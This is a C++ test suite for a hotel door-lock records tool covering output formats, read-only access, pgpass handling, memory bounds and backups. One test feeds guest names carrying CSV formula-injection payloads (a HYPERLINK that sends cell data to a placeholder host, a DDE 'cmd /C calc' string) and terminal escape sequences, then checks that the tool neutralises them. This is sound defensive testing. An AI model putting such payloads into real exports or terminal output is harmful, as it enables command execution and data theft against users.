// doorlock-records: a room's and a card's issue records as two desks wrote
// them into one PostgreSQL store, newest first with the desk of each, as a
// table or CSV; a desk's Client.mdb read beside the running program without
// a byte or a file changed; the password taken from the data folder's
// pgpass, as the service needs it; its exit codes and messages.

#include "CommandRunner.h"
#include "ServiceFixture.h"
#include "platform/CodePage.h"
#include "support/ClientDb.h"
#include "support/PgCluster.h"

#include <atomic>
#include <fcntl.h>
#include <map>
#include <mutex>
#include <set>
#include <spawn.h>
#include <sstream>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <tuple>
#include <unistd.h>

namespace {

using namespace e2e;
using namespace std::chrono_literals;
using Lines = std::vector<std::string>;

const std::string kRecords = std::string(DOORLOCK_PROGRAM_DIR) + "/doorlock-records";
const std::string kCsvHeader = "time,room,desk,card,kind,guest,check-in,check-out";

std::string HostName() {
    char host[256] = {};
    gethostname(host, sizeof host - 1);
    return host;
}

Lines SplitLines(const std::string& text, const std::string& end = "\n") {
    Lines lines;
    for (std::size_t at = 0; at < text.size();) {
        const std::size_t stop = text.find(end, at);
        lines.push_back(text.substr(at, stop - at));
        at = stop == std::string::npos ? text.size() : stop + end.size();
    }
    return lines;
}

Lines SplitCells(const std::string& line) {
    Lines cells;
    std::istringstream in(line);
    for (std::string cell; std::getline(in, cell, ',');) {
        cells.push_back(cell);
    }
    return cells;
}

// The program in a folder of its own, its records in `recordStore`.
struct Desk {
    Desk(const std::string& recordStore, const std::string& name) {
        port = FreeTcpPort();
        folder.WriteOptions(port, kUseStoreOptions + "[RecordStore]\r\n" + recordStore);
        program = std::make_unique<RunningProgram>(folder, "stderr-" + name + ".txt");
    }
    bool Listening() { return program->WaitUntilListening(port); }

    // Issues a card; its number, or "" when it was not answered 200.
    std::string Issue(const std::string& registerId, const std::string& room, bool copy) {
        const auto bytes = Exchange("127.0.0.1", port, IssueCardWire(registerId, room, copy), 20s);
        const auto response = bytes ? ParseResponse(*bytes) : std::nullopt;
        return response && response->ResultCode == "200" ? std::to_string(response->CardNo) : "";
    }

    ProgramFolder folder;
    std::uint16_t port = 0;
    std::unique_ptr<RunningProgram> program;
};

CommandResult Records(std::vector<std::string> arguments) {
    arguments.insert(arguments.begin(), kRecords);
    return RunCommand(arguments);
}

TEST(RecordsToolTest, ShowsWhichDeskIssuedEachCardOfARoomNewestFirst) {
    const std::string connection = SharedPgCluster().NewDatabase();
    Desk east("Connection=" + connection + "\r\nDesk=" + GBK("东楼前台") + "\r\n", "east");
    Desk west("Connection=" + connection + "\r\n", "west");
    ASSERT_TRUE(east.Listening()) << east.program->StandardError();
    ASSERT_TRUE(west.Listening()) << west.program->StandardError();
    const std::string eastName = GbkToUtf8(GBK("东楼前台"));
    const std::string westName = HostName() + ":" + std::to_string(west.port);
    // Each desk says at start-up which name it writes.
    EXPECT_TRUE(east.program->WaitForStandardError(" Desk=" + eastName))
        << east.program->StandardError();
    EXPECT_TRUE(west.program->WaitForStandardError(" Desk=" + westName))
        << west.program->StandardError();

    // Room 0102208 (building 01, floor 02): a new card at the east desk, a
    // copy and a new card at the west desk; another room between them.
    const std::string first = east.Issue("E1", "208", false);
    std::this_thread::sleep_for(20ms);
    const std::string copy = west.Issue("W1", "208", true);
    std::this_thread::sleep_for(20ms);
    const std::string other = east.Issue("E2", "301", false);
    std::this_thread::sleep_for(20ms);
    const std::string last = west.Issue("W2", "208", false);
    ASSERT_FALSE(first.empty() || copy.empty() || other.empty() || last.empty());

    const CommandResult csv = Records({"--folder", east.folder.dir(), "--csv", "room", "0102208"});
    ASSERT_EQ(csv.exitCode, 0) << csv.err;
    const Lines lines = SplitLines(csv.out, "\r\n");
    ASSERT_EQ(lines.size(), 4u) << csv.out;
    EXPECT_EQ(lines[0], kCsvHeader);
    const std::vector<std::tuple<std::string, std::string, std::string, std::string>> expected = {
        {westName, last, "new", "Guest W2"},
        {westName, copy, "copy", "Guest W1"},
        {eastName, first, "new", "Guest E1"}};
    std::string previousTime = "9999";
    for (std::size_t i = 0; i < expected.size(); ++i) {
        SCOPED_TRACE(lines[i + 1]);
        const Lines cells = SplitCells(lines[i + 1]);
        ASSERT_EQ(cells.size(), 8u);
        EXPECT_EQ(cells[1], "0102208");
        EXPECT_EQ(std::tie(cells[2], cells[3], cells[4], cells[5]), expected[i]);
        EXPECT_EQ(cells[0].size(), 19u); // YYYY-MM-DD HH:MM:SS
        EXPECT_LE(cells[0], previousTime);
        previousTime = cells[0];
        EXPECT_EQ(cells[7], "2030-05-21 12:00"); // the request's check-out
    }
    // The copy made at the west desk carries the check-in of the east
    // desk's new card, as the card was written.
    EXPECT_EQ(SplitCells(lines[2])[6], SplitCells(lines[3])[6]);
    EXPECT_NE(SplitCells(lines[2])[6], "2030-05-20 14:30"); // not the request's

    // The same records as a table, the room given in its parts; from the
    // other desk's folder alike.
    const CommandResult table = Records({"--folder", west.folder.dir(), "room", "--building", "01",
                                         "--floor", "02", "--room", "208"});
    ASSERT_EQ(table.exitCode, 0) << table.err;
    const Lines rows = SplitLines(table.out);
    ASSERT_EQ(rows.size(), 4u) << table.out;
    EXPECT_EQ(rows[0].rfind("time", 0), 0u) << rows[0];
    const std::size_t deskColumn = rows[0].find("desk");
    EXPECT_EQ(rows[1].find(westName), deskColumn) << table.out;
    EXPECT_NE(rows[3].find(eastName + "  "), std::string::npos) << table.out;
    EXPECT_NE(rows[2].find(" copy "), std::string::npos) << table.out;

    // A card number: each desk's encoder numbers its own cards, so two
    // desks may have given out the same one; the desk tells them apart.
    const CommandResult card = Records({"--folder", east.folder.dir(), "--csv", "card", other});
    ASSERT_EQ(card.exitCode, 0) << card.err;
    bool found = false;
    for (const std::string& line : SplitLines(card.out, "\r\n")) {
        const Lines cells = SplitCells(line);
        ASSERT_EQ(cells.size(), 8u) << card.out;
        EXPECT_TRUE(cells[3] == other || line == kCsvHeader) << card.out;
        found = found || (cells[1] == "0102301" && cells[2] == eastName);
    }
    EXPECT_TRUE(found) << card.out;

    // Times: today's cards are all there, tomorrow's none.
    const std::string today = FormatDateTime("yyyy-mm-dd", Now());
    const std::string tomorrow = FormatDateTime("yyyy-mm-dd", Now() + 1);
    const CommandResult todays = Records({"--folder", east.folder.dir(), "--since", today,
                                          "--until", today, "--csv", "room", "0102208"});
    EXPECT_EQ(todays.out, csv.out);
    const CommandResult none =
        Records({"--folder", east.folder.dir(), "--since", tomorrow, "room", "0102208"});
    EXPECT_EQ(none.exitCode, 1);
    EXPECT_EQ(none.out, "");
    EXPECT_NE(none.err.find("no issue record for room 0102208"), std::string::npos) << none.err;
    EXPECT_EQ(east.program->Stop(SIGTERM), 0);
    EXPECT_EQ(west.program->Stop(SIGTERM), 0);
}

// The names and modes of the files in a folder.
std::map<std::string, std::string> Files(const std::string& dir) {
    std::map<std::string, std::string> files;
    for (const auto& entry : std::filesystem::directory_iterator(dir)) {
        struct stat info {};
        lstat(entry.path().c_str(), &info);
        files[entry.path().filename().string()] =
            std::to_string(info.st_uid) + ":" + std::to_string(info.st_mode);
    }
    return files;
}

// The tool beside the program reads its Client.mdb, while the program runs
// and after it stopped, and changes no byte and makes no file; a link in
// the database's place is not followed.
TEST(RecordsToolTest, ReadsTheDesksClientMdbAndWritesNothing) {
    Desk desk("Desk=desk-sqlite\r\n", "sqlite");
    ASSERT_TRUE(desk.Listening()) << desk.program->StandardError();
    const std::string card = desk.Issue("S1", "208", false);
    ASSERT_FALSE(card.empty());
    const std::string tool = desk.folder.file("doorlock-records");
    std::filesystem::copy_file(kRecords, tool);

    const auto expectUnchangedBy = [&](const char* when) {
        SCOPED_TRACE(when);
        const auto files = Files(desk.folder.dir());
        const std::string database = ReadFileBytes(desk.folder.file("Client.mdb"));
        const std::string wal = ReadFileBytes(desk.folder.file("Client.mdb-wal"));
        const CommandResult shown = RunCommand({tool, "--csv", "room", "0102208"});
        ASSERT_EQ(shown.exitCode, 0) << shown.err;
        EXPECT_NE(shown.out.find(",desk-sqlite," + card + ",new,Guest S1,"), std::string::npos)
            << shown.out;
        EXPECT_EQ(Files(desk.folder.dir()), files);
        EXPECT_EQ(ReadFileBytes(desk.folder.file("Client.mdb")), database);
        EXPECT_EQ(ReadFileBytes(desk.folder.file("Client.mdb-wal")), wal);
    };
    expectUnchangedBy("running");
    // Elsewhere, the data folder named as the program takes it.
    setenv("DOORLOCK_FOLDER", desk.folder.dir().c_str(), 1);
    const CommandResult named = Records({"card", card});
    unsetenv("DOORLOCK_FOLDER");
    EXPECT_EQ(named.exitCode, 0) << named.err;
    EXPECT_NE(named.out.find("desk-sqlite"), std::string::npos) << named.out;
    ASSERT_EQ(desk.program->Stop(SIGTERM), 0);
    expectUnchangedBy("stopped");

    std::filesystem::rename(desk.folder.file("Client.mdb"), desk.folder.outside("Client.mdb"));
    std::filesystem::create_symlink(desk.folder.outside("Client.mdb"),
                                    desk.folder.file("Client.mdb"));
    const CommandResult linked = RunCommand({tool, "room", "0102208"});
    EXPECT_EQ(linked.exitCode, 2);
    EXPECT_NE(linked.err.find(GbkToUtf8(GBK("记录库文件是符号链接"))), std::string::npos)
        << linked.err;
    EXPECT_EQ(linked.out, "");
}

TEST(RecordsToolTest, TellsWhatIsWrongWithItsCommandLineOrItsStore) {
    TempDir empty;
    struct Case {
        std::vector<std::string> arguments;
        int exitCode;
        std::string says;
    };
    const Case cases[] = {
        {{}, 64, "say what to show: room ROOM or card CARDNO"},
        {{"room"}, 64, "room: give one room key"},
        {{"room", "0208", "0209"}, 64, "room: give one room key"},
        {{"room", "--building", "01", "--room", "208"},
         64,
         "all of --building, --floor and --room"},
        {{"card"}, 64, "card: give one card number"},
        {{"guest", "Li"}, 64, "unknown command guest"},
        {{"--limit", "3", "room", "0208"}, 64, "unknown option --limit"},
        {{"--since", "yesterday", "room", "0208"}, 64, "--since: 'yesterday' is not a date"},
        {{"--since", "2026-02-30", "room", "0208"}, 64, "--since: '2026-02-30' is not a date"},
        {{"--since=2026-12-16", "--until=2026-12-15", "room", "0208"},
         64,
         "--since is after --until"},
        {{"--folder"}, 64, "--folder needs a value"},
        {{"--folder", empty.dir(), "room", "0208"}, 2, "unable to open database file"},
        {{"--connection", SharedPgCluster().ConnectionOf("no_such_db"), "card", "1"},
         2,
         "no_such_db"},
        {{"--help"}, 0, ""},
    };
    for (const Case& c : cases) {
        const CommandResult result = Records(c.arguments);
        SCOPED_TRACE(c.says);
        EXPECT_EQ(result.exitCode, c.exitCode) << result.err;
        EXPECT_NE(result.err.find(c.says), std::string::npos) << result.err;
        EXPECT_EQ(result.out.empty(), c.exitCode != 0) << result.out;
    }
    EXPECT_EQ(Records({"-h"}).out.rfind("Usage: doorlock-records", 0), 0u);
    EXPECT_TRUE(std::filesystem::is_empty(empty.path())) << "no Client.mdb is made";

    const CommandResult hidden =
        Records({"--connection", "postgresql://doorlock:50%off@127.0.0.1:1/x", "room", "1"});
    EXPECT_EQ(hidden.exitCode, 2);
    EXPECT_EQ((hidden.out + hidden.err).find("50%off"), std::string::npos) << hidden.err;
}

// The one way the hardened service can keep the password: pgpass in its
// folder. Without it start-up warns and says where it belongs, cards are
// answered 500 and the tool says the same; written, the next card is
// recorded without a restart, and the tool reads it with the same file.
TEST(RecordsToolTest, ThePasswordComesFromPgpassInTheDataFolder) {
    const std::string connection = SharedPgCluster().NewDatabase();
    const std::string database = connection.substr(connection.rfind('=') + 1);
    const std::string asDesk =
        SharedPgCluster().AddPasswordRole("doorlock_desk", "pw-desk-1", database);
    Desk desk("Connection=" + asDesk + "\r\n", "password");
    ASSERT_TRUE(desk.Listening()) << desk.program->StandardError();
    EXPECT_TRUE(desk.program->WaitForStandardError("no password supplied"));
    const std::string err = desk.program->StandardError();
    for (const std::string& text :
         {GbkToUtf8(GBK("警告：记录库（")), std::string("[RecordStore] PasswordFile"),
          std::string("Several front desks")}) {
        EXPECT_NE(err.find(text), std::string::npos) << text << "\n" << err;
    }
    EXPECT_EQ(desk.Issue("P1", "208", false), "");
    const CommandResult refused = Records({"--folder", desk.folder.dir(), "room", "0102208"});
    EXPECT_EQ(refused.exitCode, 2);
    EXPECT_NE(refused.err.find("no password supplied"), std::string::npos) << refused.err;
    EXPECT_NE(refused.err.find("PasswordFile"), std::string::npos) << refused.err;

    WriteFileBytes(desk.folder.file("pgpass"), "*:*:*:doorlock_desk:pw-desk-1\n");
    chmod(desk.folder.file("pgpass").c_str(), 0600);
    const std::string card = desk.Issue("P2", "208", false);
    EXPECT_FALSE(card.empty());
    const CommandResult shown =
        Records({"--folder", desk.folder.dir(), "--csv", "room", "0102208"});
    EXPECT_EQ(shown.exitCode, 0) << shown.err;
    EXPECT_NE(shown.out.find("," + card + ",new,Guest P2,"), std::string::npos) << shown.out;
    EXPECT_EQ(desk.program->Stop(SIGTERM), 0);
}

// A data folder of its own with the build's empty Client.mdb, for the tool
// alone (no program runs there).
struct RecordsFolder {
    RecordsFolder() {
        std::filesystem::copy_file(std::string(DOORLOCK_PROGRAM_DIR) + "/Client.mdb",
                                   temp.file("Client.mdb"));
    }
    std::string dir() const { return temp.dir(); }
    std::string database() const { return temp.file("Client.mdb"); }
    TempDir temp;
};

// Guest names are whatever a client sent. In CSV a name that a spreadsheet
// would run as a formula is written with a "'" before it, and quoted where
// CSV needs it; a whole number stays a number. In the table, control
// characters (a terminal's escape sequences) are shown, never sent.
TEST(RecordsToolTest, WhatAClientWroteReachesNeitherASpreadsheetNorATerminalAsCommands) {
    RecordsFolder folder;
    struct Row {
        std::string card, guest, csv;
    };
    const Row rows[] = {
        {"1", "=HYPERLINK(\"http://x/?\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\""},
        {"2", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"3", "-2+3", "'-2+3"},
        {"4", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"5", "\tTAB", "'\tTAB"},
        {"6", "\rCR", "\"'\rCR\""},
        {"7", "\x1b]0;owned\x07\x1b[2J", "\x1b]0;owned\x07\x1b[2J"},
        {"-17", "Zhang, San", "\"Zhang, San\""},
    };
    SqliteFile db(folder.database());
    int second = 10;
    for (const Row& row : rows) {
        std::string guest;
        for (const char c : row.guest) {
            guest += c == '\'' ? std::string("''") : std::string(1, c);
        }
        db.Exec("insert into T_IssueCardRecord(CardNo, RoomNo, IsCopy, GuestName, OpratingTime) "
                "values('" +
                row.card + "', '000208', 0, '" + guest +
                "', '2026-12-15 14:00:" + std::to_string(second++) + ".000')");
    }

    const CommandResult csv = Records({"--folder", folder.dir(), "--csv", "room", "000208"});
    ASSERT_EQ(csv.exitCode, 0) << csv.err;
    std::string expected = kCsvHeader + "\r\n";
    for (int i = static_cast<int>(std::size(rows)) - 1; i >= 0; --i) {
        expected += "2026-12-15 14:00:" + std::to_string(10 + i) + ",000208,," + rows[i].card +
                    ",new," + rows[i].csv + ",,\r\n";
    }
    EXPECT_EQ(csv.out, expected);

    const CommandResult table = Records({"--folder", folder.dir(), "room", "000208"});
    ASSERT_EQ(table.exitCode, 0) << table.err;
    for (const char c : table.out) {
        EXPECT_TRUE(static_cast<unsigned char>(c) >= 0x20 || c == '\n')
            << "a control character " << static_cast<int>(c) << " reached the terminal";
    }
    for (const std::string shown :
         {"\\x1B]0;owned\\x07\\x1B[2J", "\\x09TAB", "\\rCR", "=HYPERLINK(\"http://x/?\"&A1"}) {
        EXPECT_NE(table.out.find(shown), std::string::npos) << shown << "\n" << table.out;
    }
    EXPECT_EQ(SplitLines(table.out).size(), std::size(rows) + 1) << "one line a record";
}

// The peak memory of a command run to its end with its output thrown away,
// in KiB (the kernel's count of its largest resident set).
long PeakMemoryKiB(const std::vector<std::string>& command) {
    std::vector<char*> argv;
    for (const std::string& argument : command) {
        argv.push_back(const_cast<char*>(argument.c_str()));
    }
    argv.push_back(nullptr);
    posix_spawn_file_actions_t actions;
    posix_spawn_file_actions_init(&actions);
    posix_spawn_file_actions_addopen(&actions, 1, "/dev/null", O_WRONLY, 0);
    pid_t pid = -1;
    const int spawned = posix_spawn(&pid, argv[0], &actions, nullptr, argv.data(), environ);
    posix_spawn_file_actions_destroy(&actions);
    if (spawned != 0) {
        ADD_FAILURE() << "cannot start " << command.front();
        return -1;
    }
    int status = 0;
    rusage usage{};
    if (wait4(pid, &status, 0, &usage) != pid || !WIFEXITED(status) || WEXITSTATUS(status) != 0) {
        ADD_FAILURE() << command.back() << " did not end well: status " << status;
        return -1;
    }
    return usage.ru_maxrss;
}

// Rows are written as the store delivers them: a room with a quarter of a
// million records (as every row held at once it would take hundreds of MiB)
// is shown from either store in a few MiB beside the program itself.
TEST(RecordsToolTest, AHugeRoomIsShownInBoundedMemoryFromEitherStore) {
#if defined(__SANITIZE_ADDRESS__)
    // AddressSanitizer's quarantine and shadow memory say nothing of what
    // the tool itself holds.
    GTEST_SKIP() << "peak memory is not the tool's own under AddressSanitizer";
#endif
    constexpr int kRows = 250000;
    constexpr long kBoundKiB = 64 * 1024;
    RecordsFolder folder;
    SqliteFile(folder.database())
        .Exec("with recursive n(i) as (select 1 union all select i + 1 from n where i < " +
              std::to_string(kRows) +
              ") insert into T_IssueCardRecord(RegisterId, CardNo, RoomNo, CardType, "
              "LastCheckInTime, CheckInTime, CheckOutTime, IsCopy, GuestName, OpratingTime, "
              "Desk) select 'R' || i, 850000000 + i, '000208', 1, '2026-12-15 13:35:00.000', "
              "'2026-12-15 14:00:00.000', '2026-12-17 12:00:00.000', i % 2, "
              "'Guest ' || substr(hex(randomblob(60)), 1, 100), "
              "datetime('2026-01-01', '+' || i || ' seconds') || '.000', 'frontdesk1:8886' "
              "from n");
    const std::string connection = SharedPgCluster().NewDatabase();
    PgDatabase(connection)
        .Exec("insert into T_IssueCardRecord(RegisterId, CardNo, RoomNo, CardType, "
              "LastCheckInTime, CheckInTime, CheckOutTime, IsCopy, GuestName, OpratingTime, "
              "Desk) select 'R' || i, (850000000 + i)::text, '000208', 1, "
              "timestamp '2026-12-15 13:35', timestamp '2026-12-15 14:00', "
              "timestamp '2026-12-17 12:00', i % 2 = 1, "
              "'Guest ' || repeat(md5(i::text), 3) || 'abcd', "
              "timestamp '2026-01-01' + i * interval '1 second', 'frontdesk1:8886' "
              "from generate_series(1, " +
              std::to_string(kRows) + ") as i");
    const std::vector<std::vector<std::string>> commands = {
        {kRecords, "--folder", folder.dir(), "--csv", "room", "000208"},
        {kRecords, "--folder", folder.dir(), "room", "000208"},
        {kRecords, "--connection", connection, "--csv", "room", "000208"},
    };
    for (const auto& command : commands) {
        SCOPED_TRACE(command[1] + " " + command[3]);
        const long peak = PeakMemoryKiB(command);
        EXPECT_GT(peak, 0);
        EXPECT_LT(peak, kBoundKiB) << "peak memory " << peak << " KiB for " << kRows << " rows";
    }
    // Every row was there to be shown.
    const CommandResult counted = RunCommand(
        {"/bin/sh", "-c",
         "'" + kRecords + "' --folder '" + folder.dir() + "' --csv room 000208 | wc -l; '" +
             kRecords + "' --connection '" + connection + "' room 000208 | wc -l"},
        std::chrono::seconds(120));
    EXPECT_EQ(counted.out, std::to_string(kRows + 1) + "\n" + std::to_string(kRows + 1) + "\n")
        << counted.err;
}

// backup FILE while the server writes cards: each copy is a new file of
// mode 0600, passes its check, holds every card answered before it began,
// and is one state of the records (no record without its room). An existing
// file is never written over; a PostgreSQL store is pg_dump's.
TEST(RecordsToolTest, BacksUpClientMdbWhileTheServerWritesCards) {
    Desk desk("Desk=desk-backup\r\n", "backup");
    ASSERT_TRUE(desk.Listening()) << desk.program->StandardError();
    std::atomic<bool> stop{false};
    std::mutex issuedMutex;
    std::vector<std::string> issued; // the registrations answered 200
    std::thread writer([&] {
        for (int i = 0; !stop; ++i) {
            const std::string registerId = "B" + std::to_string(i);
            if (!desk.Issue(registerId, std::to_string(1000 + i), false).empty()) {
                const std::lock_guard lock(issuedMutex);
                issued.push_back(registerId);
            }
        }
    });
    const auto issuedSoFar = [&] {
        const std::lock_guard lock(issuedMutex);
        return issued;
    };
    ASSERT_TRUE(WaitUntil([&] { return issuedSoFar().size() >= 5; }, 60s))
        << desk.program->StandardError();

    TempDir backups;
    for (int k = 0; k < 3; ++k) {
        SCOPED_TRACE(k);
        const std::vector<std::string> before = issuedSoFar();
        const std::string copy = backups.file("Client-" + std::to_string(k) + ".mdb");
        const CommandResult made = Records({"--folder", desk.folder.dir(), "backup", copy});
        ASSERT_EQ(made.exitCode, 0) << made.err;
        EXPECT_NE(made.out.find("copied to " + copy), std::string::npos) << made.out;
        EXPECT_NE(made.out.find("copy checked"), std::string::npos) << made.out;
        struct stat info {};
        ASSERT_EQ(lstat(copy.c_str(), &info), 0);
        EXPECT_TRUE(S_ISREG(info.st_mode));
        EXPECT_EQ(info.st_mode & 07777, 0600u);
        SqliteFile copied(copy);
        EXPECT_EQ(copied.Value("pragma integrity_check"), "ok");
        EXPECT_EQ(copied.Value("select count(*) from T_IssueCardRecord where RoomNo not in "
                               "(select RoomNo from T_Room)"),
                  "0");
        std::set<std::string> held;
        for (const auto& row : copied.Rows("select RegisterId from T_IssueCardRecord")) {
            held.insert(row[0]);
        }
        for (const std::string& registerId : before) {
            EXPECT_EQ(held.count(registerId), 1u) << registerId << " is missing from the copy";
        }
        std::this_thread::sleep_for(100ms);
    }
    stop = true;
    writer.join();
    EXPECT_GE(issuedSoFar().size(), 5u);

    const std::string first = backups.file("Client-0.mdb");
    const std::string kept = ReadFileBytes(first);
    const CommandResult again = Records({"--folder", desk.folder.dir(), "backup", first});
    EXPECT_EQ(again.exitCode, 2);
    EXPECT_NE(again.err.find("the file exists already"), std::string::npos) << again.err;
    EXPECT_EQ(ReadFileBytes(first), kept);
    EXPECT_EQ(desk.program->Stop(SIGTERM), 0);

    const std::string dump = backups.file("pg.mdb");
    const CommandResult postgres = Records(
        {"--connection", SharedPgCluster().ConnectionOf("doorlock_records"), "backup", dump});
    EXPECT_EQ(postgres.exitCode, 2);
    EXPECT_NE(postgres.err.find("pg_dump"), std::string::npos) << postgres.err;
    EXPECT_FALSE(std::filesystem::exists(dump));
    for (const std::vector<std::string>& wrong :
         {std::vector<std::string>{"backup"}, {"--csv", "backup", dump}, {"backup", dump, dump}}) {
        const CommandResult usage = Records(wrong);
        EXPECT_EQ(usage.exitCode, 64) << usage.err;
        EXPECT_NE(usage.err.find("backup:"), std::string::npos) << usage.err;
    }
}

} // namespace
